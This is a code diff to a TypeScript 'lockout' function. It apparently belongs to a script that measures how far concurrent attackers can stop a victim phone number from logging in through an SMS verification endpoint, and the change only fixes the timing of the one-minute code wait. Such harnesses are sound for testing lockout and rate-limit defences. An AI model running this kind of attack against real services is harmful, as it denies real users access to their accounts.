@@ -210,7 +210,6 @@ async function lockout(): Promise<void> {
   let refusedLogins = 0;
   const end = Date.now() + SECONDS * 1000;
   while (Date.now() < end) {
-    const started = Date.now();
     let code: string | undefined;
     while (!code && Date.now() < end) {
       const asked = Date.now();
@@ -221,6 +220,7 @@ async function lockout(): Promise<void> {
       }
     }
     if (!code) break;
+    const granted = Date.now();
     await sleep(15_000);
     const answer = await call('/app/auth/verificationLogin', victim, {
       phoneNumber: victimPhone,
@@ -228,8 +228,8 @@ async function lockout(): Promise<void> {
     });
     if (answer.code === 200) logins++;
     else refusedLogins++;
-    // The phone's next code waits a minute after this one.
-    await sleep(Math.max(0, 61_000 - (Date.now() - started)));
+    // The phone's next code waits a minute after this one was given.
+    await sleep(Math.max(0, 61_000 - (Date.now() - granted)));
   }
   attacking = false;
   await Promise.all(attackers);
